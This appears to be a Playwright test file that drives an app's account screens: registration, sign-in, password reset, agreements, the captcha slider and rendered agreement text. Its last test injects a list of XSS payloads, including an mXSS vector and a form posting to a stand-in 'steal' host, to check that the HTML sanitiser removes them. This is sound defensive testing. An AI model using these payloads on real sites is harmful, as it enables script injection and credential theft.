/*
 * Walks through the account screens in a browser against a sandbox: registering, signing in and
 * out, resetting a password, agreements, the captcha slider and configured rich text. Each test
 * opens the app itself and most reach login through the mine tab. The helpers solve the captcha
 * and fetch the SMS code, while the sandbox object on the window lists the requests sent, so tests
 * can count calls as well as look at the screen. Screenshots are mostly taken after animations
 * have settled.
 */
import { test, expect } from '@playwright/test'
import { finger, openApp, shot } from './helpers'
import {
  AREA, DEMO_PASSWORD, DEMO_PHONE, NEW_PASSWORD, NEW_PHONE, field, forceClickCaptcha, goTo, openLoginFromMine, settleAnimations, signIn, smsCode, solveCaptcha, topPage, type Sandbox,
} from './signIn'

test.describe('account', () => {
  // One long path on purpose: the later steps use the account made by the earlier ones, so their
  // order matters.
  test('registers a new number, signs out from the mine tab and signs in again', async ({ page }) => {
    await openApp(page)
    // Done before the code is requested, so the challenge that comes up is of the kind the solving
    // helper is used with here.
    await forceClickCaptcha(page)
    await openLoginFromMine(page)
    await shot(page, 'account-login')

    await page.getByTestId('login-register').click()
    await expect(page.getByTestId('password-heading')).toHaveText('註冊帳號')
    // Drawn once the area codes have come, the phone field takes the focus then.
    await expect(field(page, 'password-phone')).toBeFocused()
    await field(page, 'password-phone').fill(NEW_PHONE)
    await page.getByTestId('password-getcode').click()
    await expect(page.getByTestId('captcha-picture')).toBeVisible()
    await settleAnimations(page)
    await shot(page, 'account-captcha')
    await solveCaptcha(page)
    // Waiting for the countdown keeps the lookup of the SMS code from running while the captcha is
    // still being answered.
    await expect(page.getByTestId('password-countdown')).toBeVisible()
    // The code is looked up by area code and number together, not by the bare number typed in the
    // field.
    await field(page, 'password-code').fill(await smsCode(page, AREA + NEW_PHONE))

    // The agreement page sets the tick.
    await page.getByTestId('password-agreement-link').click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pagesE/login/privacy-agreement')
    await page.getByTestId('agreement-agree').click()
    await expect(page.getByTestId('password-page')).toBeVisible()
    await expect(page.getByTestId('password-agree').locator('.van-checkbox__icon--checked')).toBeVisible()
    await shot(page, 'account-register')

    await page.getByTestId('password-verify').click()
    await expect(page.getByTestId('password-layer')).toBeVisible()
    await expect(page.getByTestId('password-rule')).toContainText('8')
    await field(page, 'password-first').fill(NEW_PASSWORD)
    await field(page, 'password-second').fill(NEW_PASSWORD)
    await settleAnimations(page)
    await shot(page, 'account-set-password')
    await page.getByTestId('password-save').click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pagesD/mine/elec-card')
    await expect(page).toHaveURL(/elec-card\?isnew=1/)
    // A new account has no patients yet: the card list says so and offers the add bar.
    await expect(topPage(page).getByTestId('list-empty')).toBeVisible()
    await expect(topPage(page).getByTestId('bind-add')).toBeVisible()
    await settleAnimations(page)
    await shot(page, 'patients-first-sign-in')

    await goTo(page, '#/pages/mine/index')
    await expect(page.getByTestId('mine-name')).toBeVisible()
    // The page must show some name of its own and not fall back to the phone number.
    await expect(page.getByTestId('mine-name')).not.toHaveText(NEW_PHONE)
    await settleAnimations(page)
    await shot(page, 'account-mine-signed-in')
    await page.getByTestId('mine-logout').click()
    await expect(page.getByTestId('login-page')).toBeVisible()
    // Signing out keeps the phone number for the next sign-in, while the password field must come
    // up empty.
    await expect(field(page, 'login-phone')).toHaveValue(NEW_PHONE)
    // Not the first login page of this document, and still focused.
    await expect(field(page, 'login-phone')).toBeFocused()
    await expect(page.getByTestId('area-code')).toHaveText(AREA)
    await expect(field(page, 'login-password')).toHaveValue('')

    await signIn(page, NEW_PHONE, NEW_PASSWORD)
    await expect(page.getByTestId('tab-home')).toBeVisible()
    await page.getByTestId('tab-2').click()
    await expect(page.getByTestId('mine-logout')).toBeVisible()
  })

  test('a wrong password and a wrong SMS code each say so and keep what was typed', async ({ page }) => {
    await openApp(page)
    await forceClickCaptcha(page)
    await openLoginFromMine(page)
    await signIn(page, DEMO_PHONE, 'Not-the-one1')
    const dialog = page.locator('.van-dialog')
    await expect(dialog).toBeVisible()
    // Only that the message is there is checked, not its wording; the text is kept below for
    // comparison with the second failure.
    await expect(dialog.locator('.van-dialog__header')).not.toBeEmpty()
    await settleAnimations(page)
    await shot(page, 'account-wrong-password')
    await dialog.locator('.van-dialog__confirm').click()
    await expect(field(page, 'login-phone')).toHaveValue(DEMO_PHONE)
    await expect(field(page, 'login-password')).toHaveValue('Not-the-one1')
    // Reading the text does not need a visible element, so this works after the dialog has been
    // dismissed.
    const passwordMessage = await dialog.locator('.van-dialog__header').textContent()

    // The password is now right and only the code is wrong, so the next refusal can come from
    // nothing but the code.
    await field(page, 'login-password').fill(DEMO_PASSWORD)
    await field(page, 'login-code').fill('000000')
    await page.getByTestId('login-submit').click()
    await expect(dialog).toBeVisible()
    // Both failures use the same dialog; a different header proves that the user is told which
    // entry was refused.
    await expect(dialog.locator('.van-dialog__header')).not.toHaveText(passwordMessage ?? '')
    await dialog.locator('.van-dialog__confirm').click()
    await expect(field(page, 'login-code')).toHaveValue('000000')
    await expect(field(page, 'login-password')).toHaveValue(DEMO_PASSWORD)
    await expect(page.getByTestId('login-page')).toBeVisible()
  })

  test('an expired sign-in met by two requests at once signs out once', async ({ page }) => {
    await openApp(page)
    await forceClickCaptcha(page)
    await openLoginFromMine(page)
    await signIn(page, DEMO_PHONE, DEMO_PASSWORD)
    await expect(page.getByTestId('tab-home')).toBeVisible()

    // The next launch runs the start-up again; its two loads both meet an expired sign-in.
    const expired = { code: 50014, msg: '登录已过期，请重新登录', times: 1 }
    // An init script takes effect at the next load, so the failures are in place for the reload
    // below and leave the current page alone.
    await page.addInitScript((f) => {
      ;(window as unknown as { __sandboxFailures: unknown }).__sandboxFailures = [
        ['/hospital/v1/hospital/ver', f],
        ['/hospital/v1/hospital/get', f],
      ]
    }, expired)
    // Without this flag the reload counts as a first launch, and the start-up requests run again.
    await page.evaluate(() => localStorage.removeItem('app:isFirstLaunch'))
    await page.reload()
    await expect(page.getByTestId('login-page')).toBeVisible()
    // Two failed requests must not stack two login pages; the logout count below checks the same
    // for the server call.
    await expect(page.locator('.rt-page[data-route="pages/login/index"]')).toHaveCount(1)
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { __sandbox: Sandbox }).__sandbox.requestsTo('/user/v1/user/logout').length))
      .toBe(1)
    await expect(field(page, 'login-phone')).toHaveValue(DEMO_PHONE)
    // getItem gives null only for a missing key, so the sign-in state must be removed and not
    // merely set to false.
    expect(await page.evaluate(() => localStorage.getItem('app:LOGIN_STATE'))).toBeNull()
  })

  test('resets a forgotten password and signs in with the new one', async ({ page }) => {
    await openApp(page)
    await forceClickCaptcha(page)
    await openLoginFromMine(page)
    await page.getByTestId('login-forgot').click()
    await expect(page.getByTestId('password-heading')).toHaveText('重設密碼')
    // The title bars of pages underneath may still be in the document, so the last one is read.
    await expect(page.getByTestId('titlebar-title').last()).toHaveText('找回密碼')
    await field(page, 'password-phone').fill(DEMO_PHONE)
    await page.getByTestId('password-getcode').click()
    await solveCaptcha(page)
    await field(page, 'password-code').fill(await smsCode(page, AREA + DEMO_PHONE))
    await page.getByTestId('password-verify').click()
    await field(page, 'password-first').fill('Fresh2Start')
    await field(page, 'password-second').fill('Fresh2Start')
    await page.getByTestId('password-save').click()
    // Back one page: the login page had replaced itself, so the mine tab shows again.
    await expect(page.getByTestId('tab-mine')).toBeVisible()
    await expect(page.getByTestId('mine-signed-out')).toBeVisible()
    await settleAnimations(page)
    await shot(page, 'account-mine-signed-out')

    await page.getByTestId('mine-login').click()
    // Signing in with the new password proves that the reset reached the account, not just that
    // the form closed.
    await signIn(page, DEMO_PHONE, 'Fresh2Start')
    await expect(page.getByTestId('tab-home')).toBeVisible()
  })

  test('opens both agreements from the login page and agrees', async ({ page }) => {
    await openApp(page)
    await openLoginFromMine(page)
    await page.getByTestId('login-agreement-link').click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pagesE/login/privacy-agreement')
    await expect(page.getByTestId('agreement-pane-0')).toBeVisible()
    await shot(page, 'account-privacy-agreement')
    await page.getByTestId('agreement-tab-1').click()
    // Checked against the viewport because a pane scrolled out to the side can still count as
    // visible.
    await expect(page.getByTestId('agreement-pane-1')).toBeInViewport()
    await page.getByTestId('agreement-agree').click()
    await expect(page.getByTestId('login-agree').locator('.van-checkbox__icon--checked')).toBeVisible()

    // The tick is taken off again, so the one found at the end can only come from the second
    // agreement page.
    await page.getByTestId('login-agree').click()
    await expect(page.getByTestId('login-agree').locator('.van-checkbox__icon--checked')).toHaveCount(0)
    await goTo(page, '#/pagesE/login/register-agreement')
    await expect(topPage(page)).toHaveAttribute('data-route', 'pagesE/login/register-agreement')
    await shot(page, 'account-register-agreement')
    await topPage(page).getByTestId('agreement-agree').click()
    await expect(page.getByTestId('login-page')).toBeVisible()
    await expect(page.getByTestId('login-agree').locator('.van-checkbox__icon--checked')).toBeVisible()
  })

  test('the slider answers a touch lifted at its start, and a drag back to it, like any other release', async ({ page }) => {
    await openApp(page)
    // Asks the sandbox for the slider kind of captcha, which must happen before the code button
    // fetches a challenge.
    await page.evaluate(() => (window as unknown as { __sandbox: Sandbox }).__sandbox.forceCaptchaType(2))
    await openLoginFromMine(page)
    await field(page, 'login-phone').fill(DEMO_PHONE)
    await page.getByTestId('login-getcode').click()
    const knob = page.locator('[data-testid="captcha-slider"] .van-slider__button-wrapper')
    await expect(knob).toBeVisible()
    await settleAnimations(page)

    // Returns the requests recorded for a path since the page loaded. The list grows across both
    // gestures, so the counts below are running totals.
    const sent = (path: string) => page.evaluate((p) => (window as unknown as { __sandbox: Sandbox }).__sandbox.requestsTo(p), path)
    const touch = await finger(page)
    const box = (await knob.boundingBox())!
    const x = box.x + box.width / 2
    const y = box.y + box.height / 2
    const tip = page.getByTestId('captcha-tip')

    // Each path lists sideways offsets from the knob's centre. The first is empty, a touch with no
    // move at all; the second goes out to 100 px and returns to 0.
    const gestures: Array<[string, number[]]> = [
      ['lifted where it landed', []],
      ['dragged right and back', [20, 60, 100, 60, 20, 0]],
    ]
    for (const [i, [, path]] of gestures.entries()) {
      await touch('touchStart', x, y)
      for (const dx of path) await touch('touchMove', x + dx, y)
      await touch('touchEnd', x, y)
      // One check per release: the first gesture brings the total to 1, the second to 2. A release
      // that sent nothing would time out here.
      await expect.poll(async () => (await sent('/common/v1/captcha/chk')).length).toBe(i + 1)
      const { body } = (await sent('/common/v1/captcha/chk'))[i] as { body: { captDots: unknown } }
      // Both gestures end where they began, so both must report x as 0, whatever distance was
      // covered in between.
      expect(body.captDots).toEqual([{ x: 0, y: 5, index: 1 }])
      await expect(tip).toHaveText('驗證未通過')
      if (i === 0) await shot(page, 'account-slider-failed')
      // A new challenge follows the failure.
      await expect.poll(async () => (await sent('/common/v1/captcha/get')).length).toBe(i + 2)
      // The next gesture waits until the failure tip is gone, or its text could be mistaken for
      // the second result.
      await expect(tip).not.toHaveClass(/tip--shown/)
    }
    await expect(page.getByTestId('captcha-layer')).toBeVisible()
  })

  test('the agreement tab indicator follows a drag between the panes', async ({ page }) => {
    await openApp(page)
    await openLoginFromMine(page)
    await page.getByTestId('login-agreement-link').click()
    const pane = page.getByTestId('agreement-pane-0')
    await expect(pane).toBeVisible()
    const line = page.getByTestId('agreement-tab-line')
    // m41 is the horizontal shift in the computed transform, so the value is in pixels and can be
    // read in the middle of a drag.
    const lineX = () => line.evaluate((el) => new DOMMatrix(getComputedStyle(el).transform).m41)
    // The indicator's own width is the distance it must travel to stand under the second tab.
    const half = (await line.boundingBox())!.width

    const touch = await finger(page)
    const box = (await pane.boundingBox())!
    const y = box.y + 200
    // Starts 20 px inside the right edge, which leaves room for the whole 260 px drag to the left.
    const from = box.x + box.width - 20
    await touch('touchStart', from, y)
    // Twelve small steps of 10 px imitate a finger; the touch is not lifted, so the position is
    // read while the drag is under way.
    for (let dx = 10; dx <= 120; dx += 10) await touch('touchMove', from - dx, y)
    // Under way, the indicator stands between the two tabs, in step with the panes.
    const under = await lineX()
    // The bounds are loose on purpose: the indicator must have left the first tab by more than 15%
    // of the way without passing the middle.
    expect(under).toBeGreaterThan(half * 0.15)
    expect(under).toBeLessThan(half * 0.5)
    await shot(page, 'account-agreement-dragging')
    for (let dx = 130; dx <= 260; dx += 10) await touch('touchMove', from - dx, y)
    expect(await lineX()).toBeGreaterThan(under)
    await touch('touchEnd', from - 260, y)
    await expect(page.getByTestId('agreement-tab-1')).toHaveAttribute('aria-selected', 'true')
    // With 0 digits, toBeCloseTo accepts a difference below half a pixel. It is polled because the
    // indicator may still be gliding after the release.
    await expect.poll(lineX).toBeCloseTo(half, 0)

    // Opened on the second tab, the indicator and the text start there too.
    await page.getByTestId('titlebar-back').last().click()
    await goTo(page, '#/pagesE/login/privacy-agreement?tab=1')
    await expect(page.getByTestId('agreement-tab-1')).toHaveAttribute('aria-selected', 'true')
    await expect(page.getByTestId('agreement-pane-1')).toBeInViewport()
    await expect.poll(lineX).toBeCloseTo(half, 0)
  })

  test('runs nothing of a hostile configured text', async ({ page }) => {
    await openApp(page)
    // The start-up must have stored its configuration first; otherwise there is nothing to parse
    // below, and a later write could replace the changed texts.
    await expect.poll(() => page.evaluate(() => !!localStorage.getItem('app:APP_CONFIG'))).toBe(true)
    // Script, handler and link entries leave a mark on the window if they run, each mostly with
    // its own value, so a failure names the entry. The rest would restyle the app, add form
    // controls or embed content. The first paragraph is harmless and shows that the text was
    // rendered at all.
    const hostile = [
      '<p id="kept">条款一</p>',
      '<script>window.__pwned = "script"</script>',
      '<img id="pic" src="x" onerror="window.__pwned = \'onerror\'">',
      '<a id="link" href="javascript:window.__pwned=\'href\'">链接</a>',
      '<div id="box" onclick="window.__pwned = \'click\'">框</div>',
      '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
      '<svg><script>window.__pwned = "svg"</script><animate onbegin="window.__pwned=\'svg2\'" attributeName="x" dur="1s"/></svg>',
      '<style>body { display: none !important }</style>',
      '<form id="f" action="https://elsewhere.example/steal"><input id="pw" name="pw"><textarea></textarea><select><option>1</option></select><button id="send">发送</button></form>',
      '<object data="x.swf"></object><embed src="x.swf">',
      '<p id="styled" style="color: rgb(200, 0, 0); position: fixed; bottom: 0; right: 0; margin: 0; width: 60px; height: 20px">红字</p>',
      // Last: its unclosed markup takes in whatever follows.
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">',
    ].join('')
    // Both agreement texts are replaced inside the stored map, and its other entries stay as they
    // were. The value is wrapped in an object, the shape used for each of the two entries.
    await page.evaluate((html) => {
      const map = JSON.parse(localStorage.getItem('app:APP_CONFIG')!)
      map.searchServe_privacy_agreement = { value: html }
      map.searchServe_privacy_user = { value: html }
      localStorage.setItem('app:APP_CONFIG', JSON.stringify(map))
    }, hostile)
    for (const route of ['pagesE/login/privacy-agreement', 'pagesE/login/register-agreement']) {
      await goTo(page, '#/' + route)
      await expect(topPage(page)).toHaveAttribute('data-route', route)
      const body = topPage(page).locator('.safe-html').first()
      await expect(body.locator('#kept')).toHaveText('条款一')
      // Click handlers and script links do nothing until used, so both elements are clicked before
      // the mark is looked for.
      await topPage(page).locator('#box').click()
      await topPage(page).locator('#link').click()
      // Leaves time for handlers that fire later, such as the error of an image that cannot load.
      await page.waitForTimeout(300)
      expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
      const html = await body.innerHTML()
      // A second check on the markup itself: something that happened not to run during the test
      // must still be absent from the page.
      expect(html).not.toMatch(/<script|onerror|onclick|onbegin|javascript:|<iframe|<style|<form|<input|<button|<textarea|<select|<object|<embed/i)
      // The app stays shown; rich text keeps its inline style but cannot cover the app.
      await expect(page.locator('body')).toBeVisible()
      await expect(body.locator('#styled')).toHaveCSS('color', 'rgb(200, 0, 0)')
      // The paragraph asks for a fixed place at the bottom of the window. Its lower edge must stay
      // within the text block, with 1 px allowed for rounding, so it cannot lie over the app's own
      // controls.
      const [box, block] = await Promise.all([body.locator('#styled').boundingBox(), body.boundingBox()])
      expect(box!.y + box!.height).toBeLessThanOrEqual(block!.y + block!.height + 1)
      // Leaves this agreement page before the loop opens the next route.
      await page.getByTestId('titlebar-back').last().click()
    }
  })
})
